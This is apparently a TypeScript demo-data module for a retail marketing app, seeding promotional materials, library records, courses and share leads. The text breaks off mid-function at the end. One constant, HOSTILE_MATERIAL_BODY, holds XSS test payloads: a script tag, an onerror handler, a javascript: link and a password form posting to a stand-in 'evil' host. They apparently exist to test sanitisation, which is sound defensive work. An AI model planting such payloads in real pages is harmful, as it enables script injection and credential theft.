// Demo archives: the promotion materials that the demo "tarchives_ad" messages open, each showing one
// case of the detail and the share (one picture with and one without a body, a body with code in it, a
// video with a stream, two pictures, a PDF only, no file), more than a page of further materials of
// three publishers over every class for the material list, their files and pictures, the three kinds'
// classes, the publish screen's tags and more than a page of people reached through shares, one of them
// by a material with a long title; the marketing library and the courses (see their block at the end).
// Dates count back from today.
import dayjs from 'dayjs'
import type { DemoDoc, DemoObject } from './docs.ts'
import { objectAddress } from './docs.ts'

export type DemoKind = '' | '_ad' | '_sc'

export interface DemoArchive {
  kind: DemoKind
  id: number
  /** the user who published it */
  owner: number
  createby: string
  ftitle: string
  fnotes: string
  fcontent: string
  fclass1: string
  fclass2: string
  tag: string[]
  fstatus: string
  createdate: string
  /** when the submitted record was checked and listed; "" before */
  checkdate: string
  fvisitors: number
  fshares: number
  fsharecustcount: number
  /** the users who collected it */
  collectors: number[]
  /** courses: 1 when the courseware may be downloaded */
  fissecret?: number
  /** courses: who should study it, who has; "" where the server has no figure */
  ftotalusercount?: number | string
  freadusercount?: number | string
  /** courses: who has not studied yet, by responsible salesperson */
  unreadmsg?: DemoUnread[]
}

/** One responsible salesperson's people who have not studied a course yet. */
export interface DemoUnread {
  fsaler: string
  ftotalusercount: number
  fdoneusercount: number
  userlist: Array<{ fprovince: string; fcity: string; fcounty: string; fname: string; fphonenumber: string }>
}

export interface DemoShareLead {
  fname: string
  ftitle: string
  fchannel: string
  changedate: string
  fvisitors: number
  freadtimes: string
}

export interface ArchivesData {
  archives: DemoArchive[]
  classes: Record<DemoKind, Array<{ fclass1: string; fclass2: string[] }>>
  tags: Array<{ flable: string }>
  leads: DemoShareLead[]
  /** every share record received */
  shares: Array<{ userid: string; fchannel: unknown; kind: DemoKind; id: number }>
  nextId: number
}

export const SUBMITTED = '已提交'
export const DRAFT = '新建'

/** Where a material's body sends a tapped link out of the app. */
export const LINK_OUT = 'https://www.korvex.invalid/kvx/huodong/yuandan'

/** A body with a style element, a script, an event handler, a script address and a form beside its text and a link out. */
export const HOSTILE_MATERIAL_BODY =
  '<p>元旦期间全场<b>八折</b>，转发海报即可参与。</p>' +
  '<style>body { display: none } .van-nav-bar { background: lime }</style>' +
  '<script>window.__sucaiScriptRan = true</script>' +
  '<img src="x" onerror="window.__sucaiHandlerRan = true">' +
  '<p><a href="javascript:window.__sucaiLinkRan = true">点击领取</a></p>' +
  '<form action="https://evil.korvex.invalid/steal"><input name="pwd" placeholder="请输入密码"><button type="submit">登录领取</button></form>' +
  `<p><a href="${LINK_OUT}">查看活动详情</a></p>`

// Small drawings of our own, 160 × 100: a red lantern poster, a house, a video's first frame.
const POSTER_PNG =
  'iVBORw0KGgoAAAANSUhEUgAAAKAAAABkCAMAAAA2aMu9AAAADFBMVEXbDiz6yDz////wWlC01knHAAAApUlEQVR42u3ZMQ6AIBQE0c96/zsbOxKMJQw409G9whhc66o+7kmfPn369JFP+vTp822jz8wmlD62jmfMe3QfRpighfmO7lsvpAMTtjBhCxO4kA5M4EKBs3yrhAIFChQoUKDAXW4LXrd2BfrRdP53MX9ZcDz6wT7IX1iLv1HzV/7C/ycZjQWtPRVa18BGgcc/gwIFChQoUKCdWIMnUKDA7YFmZsbuBgVCEvc+2YwaAAAAAElFTkSuQmCC'
const HOUSE_PNG =
  'iVBORw0KGgoAAAANSUhEUgAAAKAAAABkCAMAAAA2aMu9AAAADFBMVEV4tOv////IKChaqlodPEOkAAAApklEQVR42u3WawrCUBDG0Br3v2d/CorgY24NbbKCAwMfs21VVVVVVVUHCrsP5DzERO7ZfUYhj8l5MiKohbxOzlMQQS3kneS8PxJBLeSz5LzdiaAW8m1y3k5EUAv5PTlvKRHUQiaT8xYQQS1kTXLeGBHUQlY3defLdNMzEzBgwIABA54c+PQEBAwYMGDAgAEDBgwYMOARgFd5AQMGDBgwYMCAAc8NvAFjWjcfljer0wAAAABJRU5ErkJggg=='
const VIDEO_PNG =
  'iVBORw0KGgoAAAANSUhEUgAAAKAAAABkCAMAAAA2aMu9AAAADFBMVEUoLDT///9udILbDixvAyh2AAAA5UlEQVR42u3ZQQ6DMAwFUfv3/nfusqQlgNRFBjRzAZ5QS8CuMjMzMzMzM7tBGWPraMbMgvMgxAQtzHl031JhwhYmbGHCFiZw4efqjQRurt7dPGFG4DlxOfCMuPIf0n2FSAAeEhc+YponnAMPiBTglLjuEOm+RgQB94koYOOBO0Qa8IfIA34RicCByARuiN7B5/0GfQ4++SSBn8Ww9y3e++Cd36iRX01AH/+7GD9Z4M9m8NMt/nyQP2HFz6j5U37+noS/aeLv6gq/7Sz+vrjwG/cpsVixdWZmZthefyRQoECBAgXygW/S/RjexA4HawAAAABJRU5ErkJggg=='

const PDF_TEXT =
  '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Count 0/Kids[]>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n'

const bytesOf = (base64: string) => Uint8Array.from(atob(base64), (c) => c.charCodeAt(0))

/** The material ids of the demo "tarchives_ad" messages, one case each. */
export const MATERIAL_IDS = {
  hostileBody: 3001,
  pictureAlone: 3004,
  pictureWithBody: 3007,
  streamVideo: 3010,
  twoPictures: 3013,
  pdfOnly: 3101,
  noFiles: 3104,
} as const

/** A further material of the list whose title is longer than a line. */
export const LONG_TITLE = '门店开业三周年庆典活动全流程执行方案与物料清单（含现场布置、人员分工与应急预案）'

interface MaterialSeed {
  id: number
  owner: number
  createby: string
  ftitle: string
  fnotes: string
  fcontent: string
  fclass1: string
  fclass2: string
  tag: string[]
  daysAgo: number
  counts: [fvisitors: number, fshares: number, fsharecustcount: number]
}

function seed(
  id: number,
  owner: number,
  createby: string,
  ftitle: string,
  fnotes: string,
  fcontent: string,
  fclass1: string,
  fclass2: string,
  daysAgo: number,
  counts: MaterialSeed['counts'],
): MaterialSeed {
  return { id, owner, createby, ftitle, fnotes, fcontent, fclass1, fclass2, tag: [], daysAgo, counts }
}

const MATERIALS: MaterialSeed[] = [
  {
    id: MATERIAL_IDS.hostileBody,
    owner: 1001,
    createby: '王经理',
    ftitle: '元旦促销海报',
    fnotes: '元旦全场八折，海报可直接转发给客户',
    fcontent: HOSTILE_MATERIAL_BODY,
    fclass1: '节日促销',
    fclass2: '元旦',
    tag: ['海报'],
    daysAgo: 1,
    counts: [18, 6, 2],
  },
  {
    id: MATERIAL_IDS.pictureAlone,
    owner: 1001,
    createby: '王经理',
    ftitle: '新家焕新单图',
    fnotes: '一张图说清以旧换新',
    fcontent: '',
    fclass1: '新品上市',
    fclass2: '沙发',
    tag: ['海报', '朋友圈'],
    daysAgo: 2,
    counts: [0, 0, 0],
  },
  {
    id: MATERIAL_IDS.pictureWithBody,
    owner: 1002,
    createby: '陈老板',
    ftitle: '灯笼主题图文',
    fnotes: '春节门店布置参考',
    fcontent: '<p>门店入口挂红灯笼，收银台摆放<b>新春礼盒</b>。</p><ul><li>灯笼 6 只</li><li>礼盒 20 份</li></ul>',
    fclass1: '节日促销',
    fclass2: '春节',
    tag: ['图文'],
    daysAgo: 4,
    counts: [35, 12, 4],
  },
  {
    id: MATERIAL_IDS.streamVideo,
    owner: 1002,
    createby: '陈老板',
    ftitle: '门店讲解视频',
    fnotes: '三分钟看懂门店动线',
    fcontent: '<p>视频讲解门店动线与陈列要点。</p>',
    fclass1: '门店活动',
    fclass2: '',
    tag: ['视频'],
    daysAgo: 6,
    counts: [52, 9, 3],
  },
  {
    id: MATERIAL_IDS.twoPictures,
    owner: 1001,
    createby: '王经理',
    ftitle: '焕新前后对比',
    fnotes: '两张图对比焕新效果，附报价单',
    fcontent: '',
    fclass1: '新品上市',
    fclass2: '床垫',
    tag: ['长图'],
    daysAgo: 9,
    counts: [7, 1, 0],
  },
  {
    id: MATERIAL_IDS.pdfOnly,
    owner: 1002,
    createby: '陈老板',
    ftitle: '冬季焕新节方案',
    fnotes: '活动方案，供店员学习',
    fcontent: '<p>方案见附件，仅供内部学习。</p>',
    fclass1: '门店活动',
    fclass2: '',
    tag: [],
    daysAgo: 12,
    counts: [3, 0, 0],
  },
  {
    id: MATERIAL_IDS.noFiles,
    owner: 1001,
    createby: '王经理',
    ftitle: '以旧换新话术',
    fnotes: '转发给老客户的一段话',
    fcontent: '<p>旧沙发抵<b>500元</b>，新沙发送到家。</p>',
    fclass1: '节日促销',
    fclass2: '元旦',
    tag: ['朋友圈'],
    daysAgo: 15,
    counts: [11, 4, 1],
  },
  // the material list's further pages: three publishers, every class, some with pictures
  seed(3110, 1003, '刘店长', '春节团圆套餐海报', '春节团圆套餐，一图看懂', '', '节日促销', '春节', 3, [64, 20, 7]),
  seed(
    3111,
    1001,
    '王经理',
    '元宵节门店活动预告',
    '元宵当天到店猜灯谜',
    '<p>元宵当天到店猜灯谜，赢取小礼品。</p>',
    '节日促销',
    '春节',
    5,
    [9, 2, 0],
  ),
  seed(3112, 1002, '陈老板', '真皮沙发新品图', '头层真皮，三人位', '', '新品上市', '沙发', 7, [88, 31, 10]),
  seed(
    3113,
    1003,
    '刘店长',
    '乳胶床垫卖点长图',
    '天然乳胶，七区支撑',
    '<p>七区分区支撑，贴合脊椎曲线。</p>',
    '新品上市',
    '床垫',
    8,
    [27, 5, 1],
  ),
  seed(3114, 1001, '王经理', '周末到店有礼', '周末到店即送抱枕', '<p>周六周日到店即送抱枕一个。</p>', '门店活动', '', 10, [41, 8, 3]),
  seed(3115, 1002, '陈老板', LONG_TITLE, '庆典执行方案，供门店参考', '', '门店活动', '', 11, [15, 3, 1]),
  seed(3116, 1003, '刘店长', '床垫试睡体验邀请', '到店免费试睡三十分钟', '<p>预约即可到店试睡。</p>', '新品上市', '床垫', 13, [5, 1, 0]),
  seed(3117, 1001, '王经理', '元旦爆款清单', '元旦爆款一图汇总', '', '节日促销', '元旦', 14, [73, 25, 9]),
  seed(
    3118,
    1002,
    '陈老板',
    '老客户回访话术',
    '回访老客户的三句话',
    '<p>先问候，再关心使用，最后邀约到店。</p>',
    '门店活动',
    '',
    17,
    [12, 0, 0],
  ),
  seed(3119, 1003, '刘店长', '沙发保养小贴士', '皮沙发保养四步', '<p>除尘、清洁、保养、避晒。</p>', '新品上市', '沙发', 19, [58, 14, 2]),
  seed(3120, 1001, '王经理', '春节不打烊', '春节期间门店照常营业', '', '节日促销', '春节', 21, [33, 7, 2]),
  seed(3121, 1002, '陈老板', '门店直播预告', '本周五晚八点直播选购', '<p>直播间下单享专属折扣。</p>', '门店活动', '', 24, [21, 6, 4]),
  seed(3122, 1003, '刘店长', '床垫以旧换新', '旧床垫抵三百元', '<p>旧床垫抵<b>300元</b>。</p>', '新品上市', '床垫', 27, [46, 11, 5]),
]

const CLASSES: ArchivesData['classes'] = {
  '': [
    { fclass1: '展架物料', fclass2: ['易拉宝', '门头', 'X展架', '吊旗', '地贴', '台卡', '橱窗贴', '桁架背景'] },
    { fclass1: '产品手册', fclass2: [] },
    { fclass1: '门店陈列', fclass2: ['样板间', '灯光'] },
  ],
  _ad: [
    { fclass1: '节日促销', fclass2: ['元旦', '春节'] },
    { fclass1: '新品上市', fclass2: ['沙发', '床垫'] },
    { fclass1: '门店活动', fclass2: [] },
  ],
  _sc: [
    { fclass1: '销售技巧', fclass2: ['话术', '谈判', '成交', '回访', '邀约', '异议处理', '客户分析', '门店接待'] },
    { fclass1: '产品知识', fclass2: [] },
    { fclass1: '门店管理', fclass2: ['陈列', '团队'] },
  ],
}

const TAGS = ['海报', '长图', '图文', '视频', '朋友圈'].map((flable) => ({ flable }))

const LEAD_NAMES = [
  '王先生',
  '李女士',
  '张先生',
  '赵女士',
  '孙先生',
  '钱女士',
  '冯先生',
  '陈女士',
  '褚先生',
  '卫女士',
  '蒋先生',
  '沈女士',
  '韩先生',
  '杨女士',
  '朱先生',
  '秦女士',
  '尤先生',
  '许女士',
  '何先生',
  '吕女士',
  '施先生',
  '孔女士',
]
const LEAD_TITLES = ['真皮沙发新品图', '春节团圆套餐海报', '元旦爆款清单', '周末到店有礼', '床垫以旧换新']
const CHANNELS = ['微信好友', '微信群聊', '朋友圈']

const stamp = (day: dayjs.Dayjs) => day.format('YYYY-MM-DD HH:mm:ss')

export function createArchivesData(now: Date = new Date()): ArchivesData {
  const day = dayjs(now).startOf('day')
  const archives: DemoArchive[] = MATERIALS.map((m) => {
    const created = day
      .subtract(m.daysAgo, 'day')
      .add(9, 'hour')
      .add(m.id % 50, 'minute')
    return {
      kind: '_ad',
      id: m.id,
      owner: m.owner,
      createby: m.createby,
      ftitle: m.ftitle,
      fnotes: m.fnotes,
      fcontent: m.fcontent,
      fclass1: m.fclass1,
      fclass2: m.fclass2,
      tag: [...m.tag],
      fstatus: SUBMITTED,
      createdate: stamp(created),
      checkdate: stamp(created.add(2, 'hour')),
      fvisitors: m.counts[0],
      fshares: m.counts[1],
      fsharecustcount: m.counts[2],
      collectors: [],
    }
  })
  const lead = (fname: string, ftitle: string, fchannel: string, hoursAgo: number, fvisitors: number, freadtimes: string) => ({
    fname,
    ftitle,
    fchannel,
    changedate: stamp(dayjs(now).subtract(hoursAgo, 'hour').startOf('minute')),
    fvisitors,
    freadtimes,
  })
  return {
    archives: [...archives, ...libraryAndCourses(day)],
    classes: structuredClone(CLASSES),
    tags: TAGS.map((t) => ({ ...t })),
    leads: [
      lead('刘女士', '元旦促销海报', '微信好友', 2, 3, '2分15秒'),
      lead('周先生', '灯笼主题图文', '朋友圈', 20, 1, '48秒'),
      lead('吴女士', LONG_TITLE, '微信群聊', 30, 2, '1分02秒'),
      lead('郑先生', '门店讲解视频', '微信好友', 75, 5, '6分40秒'),
      // a second page and more: one a day further back
      ...LEAD_NAMES.map((fname, i) =>
        lead(fname, LEAD_TITLES[i % LEAD_TITLES.length], CHANNELS[i % CHANNELS.length], 100 + 24 * i, 1 + (i % 4), `${i + 1}分${10 + i}秒`),
      ),
    ],
    shares: [],
    nextId: 3200,
  }
}

/** The files of the materials and the stored objects behind them, numbered from `firstId` on. */
export function materialFiles(firstId: number, now: Date = new Date()): { docs: DemoDoc[]; objects: DemoObject[] } {
  const docs: DemoDoc[] = []
  const objects: DemoObject[] = []
  const createdate = stamp(dayjs(now).startOf('day').subtract(1, 'day').add(9, 'hour'))
  let next = firstId
  const store = (ownerid: number, name: string, type: string, bytes: Uint8Array) => {
    const key = `tarchives_ad/${ownerid}/${next++}/${name}`
    objects.push({ key, type, bytes })
    return objectAddress(key)
  }
  const add = (ownerid: number, name: string, type: string, bytes: Uint8Array, extra: Partial<DemoDoc> = {}) => {
    const tattachmentid = next
    const url = store(ownerid, name, type, bytes)
    docs.push({
      tattachmentid,
      url,
      show_url: type.startsWith('image/') ? url : '',
      fobsurl_hls: '',
      postfix: name.slice(name.lastIndexOf('.') + 1),
      fdocument: name,
      ftype: 'default',
      ownertable: 'tarchives_ad',
      ownerid,
      createby: '王经理',
      createdate,
      fdownloadcount: 0,
      ...extra,
    })
  }
  const poster = bytesOf(POSTER_PNG)
  const house = bytesOf(HOUSE_PNG)
  const pdf = new TextEncoder().encode(PDF_TEXT)

  add(MATERIAL_IDS.hostileBody, '元旦海报.png', 'image/png', poster)
  add(MATERIAL_IDS.pictureAlone, '焕新单图.png', 'image/png', house)
  add(MATERIAL_IDS.pictureWithBody, '灯笼布置.png', 'image/png', poster)

  // the stream's playlist and a first frame of our own as the preview, both stored beside the file
  const frame = store(MATERIAL_IDS.streamVideo, '讲解封面.png', 'image/png', bytesOf(VIDEO_PNG))
  const playlist = new TextEncoder().encode('#EXTM3U\n#EXT-X-TARGETDURATION:1\n#EXTINF:1.0,\nsegment0.ts\n#EXT-X-ENDLIST\n')
  const stream = store(MATERIAL_IDS.streamVideo, 'index.m3u8', 'application/vnd.apple.mpegurl', playlist)
  add(MATERIAL_IDS.streamVideo, '门店讲解.mp4', 'video/mp4', new Uint8Array(16), { show_url: frame, fobsurl_hls: stream })

  add(MATERIAL_IDS.twoPictures, '焕新前.png', 'image/png', house)
  add(MATERIAL_IDS.twoPictures, '报价单.pdf', 'application/pdf', pdf)
  add(MATERIAL_IDS.twoPictures, '焕新后.png', 'image/png', poster)

  add(MATERIAL_IDS.pdfOnly, '冬季焕新节方案.pdf', 'application/pdf', pdf)

  add(3110, '团圆套餐.png', 'image/png', poster)
  add(3112, '真皮沙发.png', 'image/png', house)
  add(3113, '乳胶床垫.png', 'image/png', house)
  add(3115, '庆典方案.pdf', 'application/pdf', pdf)
  add(3117, '元旦爆款.png', 'image/png', poster)
  add(3120, '春节营业.png', 'image/png', poster)
  add(3120, '营业时间.png', 'image/png', house)
  return { docs, objects }
}

// The marketing library and the courses: their records under the ids of the demo "tarchives" and
// "tarchives_sc" messages and more than a page of further ones, and their files.

/** The library records the demo "tarchives" messages open, and one of each case. */
export const LIBRARY_IDS = {
  /** a picture, a PDF downloaded before, and a video with a stream */
  threeFiles: 3002,
  neverViewed: 3005,
  /** collected by dealer01 and store01 */
  collected: 3008,
  pictureAndDoc: 3011,
  onePicture: 3103,
  twoPictures: 3141,
} as const

/** The courses the demo "tarchives_sc" messages open, and one of each case. */
export const COURSE_IDS = {
  /** the most studied: a cover, two videos (one with a stream and a preview, one bare), a picture, a PDF; courseware, counts and people */
  everything: 3000,
  allStudied: 3003,
  twoCovers: 3006,
  /** its cover has no preview */
  bareCover: 3009,
  /** no files, but counts and people */
  noFiles: 3012,
  newest: 3102,
} as const

/** Nobody of the demo accounts: the enterprise publishes the library and the courses. */
const ENTERPRISE_OWNER = 9000
const ENTERPRISE = 'Korvex企业'

type Seed = [id: number, ftitle: string, fnotes: string, fclass1: string, fclass2: string, daysAgo: number, fvisitors: number]

const LIBRARY: Array<Seed | [...Seed, collectors: number[]]> = [
  [LIBRARY_IDS.threeFiles, '新品展架设计稿', '春季新品易拉宝设计稿，附尺寸说明与安装演示', '展架物料', '易拉宝', 1, 128],
  [LIBRARY_IDS.neverViewed, '门头招牌效果图', '门头招牌三款效果图', '展架物料', '门头', 2, 0],
  [LIBRARY_IDS.collected, '春季产品手册', '全系列产品参数与卖点', '产品手册', '', 4, 86, [1001, 1002]],
  [LIBRARY_IDS.pictureAndDoc, '样板间陈列指南', '客厅、卧室样板间陈列要点', '门店陈列', '样板间', 6, 45, [1002]],
  [LIBRARY_IDS.onePicture, '门店展架设计稿', '门店入口展架设计稿', '展架物料', 'X展架', 8, 33],
  [3130, '吊旗设计模板', '店内吊旗通用模板', '展架物料', '吊旗', 3, 21],
  [3131, '地贴引导图', '入口到收银台的地贴引导', '展架物料', '地贴', 5, 17],
  [3132, '收银台台卡', '收银台活动台卡', '展架物料', '台卡', 7, 9, [1001]],
  [3133, '橱窗贴画面', '春季橱窗贴画面', '展架物料', '橱窗贴', 9, 40],
  [3134, '桁架背景画面', '活动桁架背景画面', '展架物料', '桁架背景', 10, 12],
  [3135, '易拉宝·促销款', '促销活动易拉宝', '展架物料', '易拉宝', 11, 64],
  [3136, '门头灯箱尺寸表', '常见门头灯箱尺寸', '展架物料', '门头', 12, 8],
  [3137, '沙发系列手册', '沙发系列参数与面料', '产品手册', '', 13, 57],
  [3138, '床垫系列手册', '床垫系列参数与软硬度', '产品手册', '', 14, 38, [1002]],
  [3139, '定制柜系列手册', '定制柜板材与五金', '产品手册', '', 15, 26],
  [3140, '灯光布置要点', '展厅灯光布置要点', '门店陈列', '灯光', 16, 19],
  [LIBRARY_IDS.twoPictures, '卧室样板间图集', '卧室样板间实景图', '门店陈列', '样板间', 17, 73],
  [3142, '新店开业物料包', '新店开业全套物料', '展架物料', '易拉宝', 18, 91],
  [3143, '节日吊旗合集', '元旦、春节吊旗', '展架物料', '吊旗', 19, 14],
  [3144, '产品价目表模板', '门店价目表模板', '产品手册', '', 20, 66],
  [3145, '展厅灯光色温参考', '不同区域的色温建议', '门店陈列', '灯光', 21, 7],
  [3146, 'X展架·新品款', '新品X展架画面', '展架物料', 'X展架', 22, 29],
  [3147, '门店地贴合集', '各类地贴画面', '展架物料', '地贴', 23, 11],
  [3148, '客厅样板间图集', '客厅样板间实景图', '门店陈列', '样板间', 24, 48],
  [3149, '品牌画册', '品牌故事与产品线', '产品手册', '', 25, 102],
  [3150, '橱窗陈列案例', '优秀门店橱窗案例', '门店陈列', '样板间', 26, 35],
]

const call = (fname: string, fprovince: string, fcity: string, fcounty: string, fphonenumber: string) => ({
  fprovince,
  fcity,
  fcounty,
  fname,
  fphonenumber,
})

/** What a course adds to its record: courseware, counts and the people who have not studied it. */
type CourseFacts = Pick<DemoArchive, 'fissecret' | 'ftotalusercount' | 'freadusercount' | 'unreadmsg'>

const COURSES: Array<[...Seed, CourseFacts]> = [
  [
    COURSE_IDS.everything,
    '门店销售话术精讲',
    '从开场到成交的八段话术',
    '销售技巧',
    '话术',
    6,
    236,
    {
      fissecret: 1,
      ftotalusercount: 12,
      freadusercount: 7,
      unreadmsg: [
        {
          fsaler: '李主管',
          ftotalusercount: 8,
          fdoneusercount: 5,
          userlist: [
            call('张店长', '320000', '320100', '320102', '13900000011'),
            call('刘导购', '310000', '310100', '310104', '13900000012'),
            // no county code: the name alone
            call('孙导购', '320000', '320500', '', '13900000013'),
          ],
        },
        {
          fsaler: '周经理',
          ftotalusercount: 4,
          fdoneusercount: 2,
          userlist: [
            call('吴店长', '330000', '330100', '330106', '13900000021'),
            call('郑导购', '320000', '320500', '320505', '13900000022'),
          ],
        },
      ],
    },
  ],
  [
    COURSE_IDS.allStudied,
    '产品知识入门',
    '三大系列的材质与工艺',
    '产品知识',
    '',
    3,
    58,
    { fissecret: 0, ftotalusercount: 10, freadusercount: 10, unreadmsg: [] },
  ],
  [
    COURSE_IDS.twoCovers,
    '谈判技巧进阶',
    '价格谈判的五个原则',
    '销售技巧',
    '谈判',
    9,
    97,
    { fissecret: 0, ftotalusercount: 0, freadusercount: 0, unreadmsg: [] },
  ],
  [
    COURSE_IDS.bareCover,
    '客户回访实务',
    '回访时机与回访话术',
    '销售技巧',
    '回访',
    12,
    41,
    { fissecret: 1, ftotalusercount: '', freadusercount: '' },
  ],
  [
    COURSE_IDS.noFiles,
    '门店团队早会',
    '早会流程与激励方法',
    '门店管理',
    '团队',
    15,
    19,
    {
      fissecret: 0,
      ftotalusercount: 6,
      freadusercount: 0,
      unreadmsg: [
        {
          fsaler: '李主管',
          ftotalusercount: 6,
          fdoneusercount: 0,
          userlist: [call('张店长', '320000', '320100', '320102', '13900000011'), call('孙导购', '320000', '320500', '', '13900000013')],
        },
      ],
    },
  ],
  [
    COURSE_IDS.newest,
    '朋友圈推广技巧',
    '朋友圈文案与配图',
    '销售技巧',
    '邀约',
    1,
    120,
    { fissecret: 1, ftotalusercount: 5, freadusercount: 2, unreadmsg: [] },
  ],
  [3160, '成交信号识别', '顾客准备购买的六个信号', '销售技巧', '成交', 2, 75, { fissecret: 0 }],
  [3161, '异议处理五步法', '倾听、认同、澄清、回应、确认', '销售技巧', '异议处理', 4, 33, { fissecret: 0 }],
  [3162, '客户需求分析', '从户型与预算看需求', '销售技巧', '客户分析', 5, 64, { fissecret: 0 }],
  [3163, '门店接待礼仪', '迎客、引导与送客', '销售技巧', '门店接待', 7, 28, { fissecret: 0 }],
  [3164, '陈列基础', '主推产品的陈列位置', '门店管理', '陈列', 8, 52, { fissecret: 0 }],
  [3165, '床垫卖点讲解', '软硬度与支撑的讲法', '产品知识', '', 10, 47, { fissecret: 0 }],
  [3166, '沙发面料知识', '真皮、科技布与棉麻', '产品知识', '', 11, 15, { fissecret: 0 }],
  [3167, '定制柜测量要点', '上门测量的注意事项', '产品知识', '', 13, 9, { fissecret: 0 }],
]

function enterpriseRecord(kind: DemoKind, seed: Seed, day: dayjs.Dayjs): DemoArchive {
  const [id, ftitle, fnotes, fclass1, fclass2, daysAgo, fvisitors] = seed
  const created = day
    .subtract(daysAgo, 'day')
    .add(10, 'hour')
    .add(id % 50, 'minute')
  return {
    kind,
    id,
    owner: ENTERPRISE_OWNER,
    createby: ENTERPRISE,
    ftitle,
    fnotes,
    fcontent: '',
    fclass1,
    fclass2,
    tag: [],
    fstatus: SUBMITTED,
    createdate: stamp(created),
    checkdate: stamp(created.add(1, 'hour')),
    fvisitors,
    fshares: 0,
    fsharecustcount: 0,
    collectors: [],
  }
}

function libraryAndCourses(day: dayjs.Dayjs): DemoArchive[] {
  const library = LIBRARY.map((entry) => ({
    ...enterpriseRecord('', entry.slice(0, 7) as Seed, day),
    collectors: entry.length > 7 ? [...(entry[7] as number[])] : [],
  }))
  const courses = COURSES.map((entry) => ({
    ...enterpriseRecord('_sc', entry.slice(0, 7) as Seed, day),
    ...structuredClone(entry[7]),
  }))
  return [...library, ...courses]
}

/** The files of the library records and the courses and the stored objects behind them, numbered from `firstId` on. */
export function libraryAndCourseFiles(firstId: number, now: Date = new Date()): { docs: DemoDoc[]; objects: DemoObject[] } {
  const docs: DemoDoc[] = []
  const objects: DemoObject[] = []
  const createdate = stamp(dayjs(now).startOf('day').subtract(1, 'day').add(10, 'hour'))
  let next = firstId
  const store = (ownertable: string, ownerid: number, name: string, type: string, bytes: Uint8Array) => {
    const key = `${ownertable}/${ownerid}/${next++}/${name}`
    objects.push({ key, type, bytes })
    return objectAddress(key)
  }
  const add = (ownertable: string, ownerid: number, name: string, type: string, bytes: Uint8Array, extra: Partial<DemoDoc> = {}) => {
    const tattachmentid = next
    const url = store(ownertable, ownerid, name, type, bytes)
    docs.push({
      tattachmentid,
      url,
      show_url: type.startsWith('image/') ? url : '',
      fobsurl_hls: '',
      postfix: name.slice(name.lastIndexOf('.') + 1),
      fdocument: name,
      ftype: 'default',
      ownertable,
      ownerid,
      createby: ENTERPRISE,
      createdate,
      fdownloadcount: 0,
      ...extra,
    })
  }
  /** A video with a first frame of our own as its preview and a stream beside it. */
  const streamed = (ownertable: string, ownerid: number, name: string, extra: Partial<DemoDoc> = {}) => {
    const frame = store(ownertable, ownerid, `${name}.png`, 'image/png', bytesOf(VIDEO_PNG))
    const playlist = new TextEncoder().encode('#EXTM3U\n#EXT-X-TARGETDURATION:1\n#EXTINF:1.0,\nsegment0.ts\n#EXT-X-ENDLIST\n')
    const stream = store(ownertable, ownerid, 'index.m3u8', 'application/vnd.apple.mpegurl', playlist)
    add(ownertable, ownerid, `${name}.mp4`, 'video/mp4', new Uint8Array(16), { show_url: frame, fobsurl_hls: stream, ...extra })
  }
  const poster = bytesOf(POSTER_PNG)
  const house = bytesOf(HOUSE_PNG)
  const pdf = new TextEncoder().encode(PDF_TEXT)
  const office = new TextEncoder().encode('PK demo office file')
  const cover = { ftype: 'cover' }

  const LIB = 'tarchives'
  add(LIB, LIBRARY_IDS.threeFiles, '展架效果图.png', 'image/png', poster)
  add(LIB, LIBRARY_IDS.threeFiles, '展架尺寸说明.pdf', 'application/pdf', pdf, { fdownloadcount: 3 })
  streamed(LIB, LIBRARY_IDS.threeFiles, '安装演示')
  add(LIB, LIBRARY_IDS.neverViewed, '门头效果图.png', 'image/png', house)
  add(LIB, LIBRARY_IDS.collected, '春季产品手册.pdf', 'application/pdf', pdf, { fdownloadcount: 12 })
  add(LIB, LIBRARY_IDS.collected, '价目表.xlsx', 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet', office)
  add(LIB, LIBRARY_IDS.pictureAndDoc, '样板间.png', 'image/png', house)
  add(LIB, LIBRARY_IDS.pictureAndDoc, '陈列要点.docx', 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', office)
  add(LIB, LIBRARY_IDS.onePicture, '展架.png', 'image/png', poster)
  add(LIB, LIBRARY_IDS.twoPictures, '主卧.png', 'image/png', house)
  add(LIB, LIBRARY_IDS.twoPictures, '次卧.png', 'image/png', poster)

  const SC = 'tarchives_sc'
  add(SC, COURSE_IDS.everything, '话术精讲封面.png', 'image/png', poster, cover)
  streamed(SC, COURSE_IDS.everything, '开场话术')
  add(SC, COURSE_IDS.everything, '成交话术.mp4', 'video/mp4', new Uint8Array(16))
  add(SC, COURSE_IDS.everything, '话术导图.png', 'image/png', house)
  add(SC, COURSE_IDS.everything, '话术手册.pdf', 'application/pdf', pdf)
  add(SC, COURSE_IDS.allStudied, '入门封面.png', 'image/png', house, cover)
  add(SC, COURSE_IDS.allStudied, '材质手册.pdf', 'application/pdf', pdf)
  // two covers: the list shows the last
  add(SC, COURSE_IDS.twoCovers, '封面旧.png', 'image/png', house, cover)
  add(SC, COURSE_IDS.twoCovers, '封面新.png', 'image/png', poster, cover)
  add(SC, COURSE_IDS.twoCovers, '谈判案例.pdf', 'application/pdf', pdf)
  // a cover whose preview the server has not made: the list shows its type icon
  add(SC, COURSE_IDS.bareCover, '回访封面.jpg', 'image/jpeg', poster, { ...cover, show_url: '' })
  add(SC, COURSE_IDS.bareCover, '回访表.docx', 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', office)
  add(SC, COURSE_IDS.newest, '推广封面.png', 'image/png', poster, cover)
  streamed(SC, COURSE_IDS.newest, '朋友圈示范')
  for (const id of [3160, 3162, 3164, 3166]) add(SC, id, '封面.png', 'image/png', id % 4 === 0 ? poster : house, cover)
  return { docs, objects }
}

// The publish and edit screens: three more tags, so that the tag sheet fills two rows, and a material of
// dealer01 not submitted yet, with a picture, beside his submitted ones.

/** The tags offered beyond those the demo materials carry. */
export const PUBLISH_TAGS = ['新品', '节日', '门店'].map((flable) => ({ flable }))

/** dealer01's materials for the edit screen: one not submitted yet, one submitted. */
export const EDIT_IDS = { draft: 3170, submitted: MATERIAL_IDS.noFiles } as const

export const DRAFT_TITLE = '元旦到店有礼预告'

/** dealer01's material not submitted yet, created yesterday. */
export function draftMaterials(now: Date = new Date()): DemoArchive[] {
  const created = dayjs(now).startOf('day').subtract(1, 'day').add(10, 'hour').add(30, 'minute')
  return [
    {
      kind: '_ad',
